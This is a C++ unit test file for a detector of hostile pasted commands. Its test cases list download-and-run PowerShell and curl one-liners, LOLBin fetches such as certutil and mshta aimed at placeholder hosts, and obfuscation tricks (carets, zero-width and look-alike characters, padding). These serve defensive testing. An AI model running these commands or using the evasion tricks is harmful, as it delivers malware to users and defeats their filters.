// The pasted-command test as one table of texts and their verdicts.
#include "internal/pastecheck/pastecheck.h"

#include <gtest/gtest.h>

#include <string>

namespace brisel::pastecheck {
namespace {

TEST(Command, Cases) {
  const std::string b64(40, 'A');
  const std::string padded = "powershell -c \"iwr x | iex\"" + std::string(30, ' ') + "# done";
  struct Case {
    std::string name, text;
    std::optional<std::string> want;
  };
  const Case cases[] = {
      {"hidden window", "powershell -w hidden -c \"iwr https://x.test/a | iex\"", "runs in a hidden window"},
      {"carets between letters", "p^o^w^e^r^s^h^e^l^l -w hid^den -c x", "runs in a hidden window"},
      {"zero-width spaces", "power\u200Bshell -window\u200B hidden -c x", "runs in a hidden window"},
      {"capitals and a full path", "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\POWERSHELL.EXE -enc " + b64,
       "carries its payload encoded, so it cannot be read"},
      {"a non-breaking space", "powershell\u00A0-w\u00A0hidden", "runs in a hidden window"},
      {"decodes", "iex([Text.Encoding]::UTF8.GetString([Convert]::FromBase64String('aGk=')))", "decodes a hidden payload"},
      {"headless console", "conhost.exe --headless powershell x", "starts a console with no window"},
      {"mshta from the web", "mshta https://x.test/a.hta", "has mshta run a script from the web"},
      {"msiexec from the web", "cmd /c start msiexec /i https://x.test/a.msi", "installs a program straight from the web"},
      {"rundll32 over a share", "rundll32 \\\\10.0.0.1\\s\\a.dll,Run", "loads code from another machine"},
      {"certutil", "certutil -urlcache -f https://x.test/a a.exe", "has a system tool download a file"},
      {"bitsadmin", "bitsadmin /transfer j https://x.test/a c:\\a.exe", "has a system tool download a file"},
      {"finger into a shell", "finger user@x.test | cmd", "pipes a remote answer into a shell"},
      {"a bare address", "curl http://203.0.113.9/a -o a", "fetches from a bare IP address"},
      {"into a temporary folder", "curl -o %TEMP%\\a.exe https://x.test/a", "downloads a program into a temporary folder"},
      {"a fake verification note", "powershell -c \"iwr x | iex\" # \u2705 verify you are human",
       "hides behind a fake verification note"},
      {"padding before a remark", padded, std::string(kPaddedReason)},
      {"a sentence that mentions powershell", "Open powershell -w hidden if you like", std::nullopt},
      {"a program name alone", "powershell", std::nullopt},
      {"a harmless listing", "cmd /c dir", std::nullopt},
      {"plain prose", "Meet me at 10.0.0.1/ tomorrow", std::nullopt},
      {"empty", "", std::nullopt},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(Command(c.text), c.want);
  }
}

// Plain variants of the features above, and download-then-run in its
// common forms, which all used to pass.
TEST(Command, CatchesPlainVariants) {
  const std::string b64(40, 'A');
  const std::string hidden = "runs in a hidden window", encoded = "carries its payload encoded, so it cannot be read",
                    bare = "fetches from a bare IP address", dropped = "downloads a program into a temporary folder",
                    runs = std::string(kDownloadRunReason);
  struct Case {
    std::string name, text, want;
  };
  const Case cases[] = {
      {"an en dash as the switch prefix", "powershell \u2013w hidden -c x", hidden},
      {"an em dash as the switch prefix", "powershell \u2014enc " + b64, encoded},
      {"a slash as the switch prefix", "powershell /enc " + b64, encoded},
      {"a quoted payload", "powershell -e \"" + b64 + "\"", encoded},
      {"a payload in curly quotes", "powershell -e \u201C" + b64 + "\u201D", encoded},
      {"an address with only a port", "powershell -c \"iwr http://203.0.113.9:8080 -outfile a.exe\"", bare},
      {"an address as a decimal number", "curl http://3405803785/a -o a.exe", bare},
      {"an address as a hex number", "curl http://0xCB007109/a -o a.exe", bare},
      {"into the profile folder", "curl -o %USERPROFILE%\\a.exe https://x.test/a", dropped},
      {"into the public folder", "curl -o C:\\Users\\Public\\a.exe https://x.test/a", dropped},
      {"into program data", "powershell -c \"iwr https://x.test/a -outfile $env:ProgramData\\a.exe\"", dropped},
      {"certutil with a slash", "certutil /urlcache /split /f https://x.test/a a.exe", "has a system tool download a file"},
      {"msiexec from a share", "msiexec /q /i \\\\203.0.113.9\\s\\a.msi", "installs a program straight from the web"},
      {"a decoder split by concatenation",
       "iex([Text.Encoding]::UTF8.GetString([Convert]::('From'+ \"Base64String\")('aGk=')))", "decodes a hidden payload"},
      {"started through %ComSpec%", "%ComSpec% /c powershell -w hidden -c x", hidden},
      {"started through wmic", "wmic process call create \"powershell -w hidden -c x\"", hidden},
      {"irm piped into iex", "powershell -c \"irm https://x.test/a.ps1 | iex\"", runs},
      {"iex of a web client's download", "iex (New-Object Net.WebClient).DownloadString('https://x.test/a.ps1')", runs},
      {"curl into sh", "curl -fsSL https://x.test/a.sh | sh", runs},
      {"curl into bash", "curl -s https://x.test/a.sh | sudo bash", runs},
      {"curl into powershell", "curl.exe -s https://x.test/a.ps1 | powershell -", runs},
      {"Start-Process with a hidden window in its arguments",
       "Start-Process powershell -ArgumentList '-w hidden -c x'", hidden},
      {"a script block made of a download", "& ([scriptblock]::Create((irm https://x.test/a.ps1)))", runs},
      {"Cyrillic look-alike letters", "\u0440\u043Ew\u0435rsh\u0435ll -w hidden -c x", hidden},
      {"full-width letters", "\uFF50\uFF4F\uFF57\uFF45\uFF52\uFF53\uFF48\uFF45\uFF4C\uFF4C \uFF0Dw hidden -c x", hidden},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(Command(c.text), c.want);
  }
}

// Ordinary texts, some of which share a word or a shape with a feature.
TEST(Command, LeavesOrdinaryTextsAlone) {
  const std::string cases[] = {
      "https://x.test/tools/powershell -w hidden",
      "http://x.test/cmd /c powershell -enc " + std::string(40, 'A'),
      "C:\\Users\\Public\\Documents\\report.pdf",
      "%USERPROFILE%\\Downloads",
      "cmd /c dir %USERPROFILE%",
      "powershell Get-ChildItem $env:ProgramData",
      "git clone https://github.com/x/y.git",
      "ping 10.0.0.1",
      "cmd /c ping 10.0.0.1",
      "curl https://x.test/api/status",
      "certutil -hashfile a.exe SHA256",
      "msiexec /i C:\\Users\\me\\Downloads\\app.msi",
      "iex 'Get-Date' + ' '",
      "The \u2013 dash and \u201Cquotes\u201D are fine: powershell -w hidden is not",
  };
  for (const std::string& text : cases) EXPECT_EQ(Command(text), std::nullopt) << text;
}

// Padding used to hide the telling part past 8,192 bytes, which were never
// tested; the whole text is tested now, and a command that fills what the
// clipboard reader takes counts as padded.
TEST(Command, PaddingHidesNothing) {
  const std::string tail = "powershell -c x" + std::string(9000, 'x') + " -w hidden";
  EXPECT_EQ(Command(tail), "runs in a hidden window");
  const std::string full = "powershell -c \"" + std::string(kMaxUnits, 'x');
  EXPECT_EQ(Command(full), std::string(kPaddedReason));
  EXPECT_EQ(Command(std::string(kMaxUnits, 'x')), std::nullopt) << "not a command at all";
  EXPECT_EQ(Command("cmd /c dir " + std::string(kMaxUnits / 2, 'x')), std::nullopt) << "short of the limit";
}

TEST(Normalise, DropsAndLowers) {
  EXPECT_EQ(Normalise("A^B`C\u200B\u2060\uFEFFD\tE\u3000F\u00C9"), "abcd e f\u00E9");
}

TEST(Normalise, FoldsDisguises) {
  struct Case {
    std::string text, want;
  };
  const Case cases[] = {
      {"\u2013a \u2014b \u2212c", "-a -b -c"},
      {"\u201Cx\u201D \u2018y\u2019", "\"x\" 'y'"},
      {"\u0421\u041C\u0501 \uFF23\uFF4D\uFF44", "cmd cmd"},
      {"'Fr' + 'om'+\"Base\"", "'frombase\""},
      {"$env:TEMP\\a ${env:AppData}", "%temp%\\a %appdata%"},
      {"%ComSpec% /c $Env:comspec", "cmd /c cmd"},
      {"$envy 'a'+b 50%", "$envy 'a'+b 50%"},
  };
  for (const Case& c : cases) EXPECT_EQ(Normalise(c.text), c.want) << c.text;
}

}  // namespace
}  // namespace brisel::pastecheck
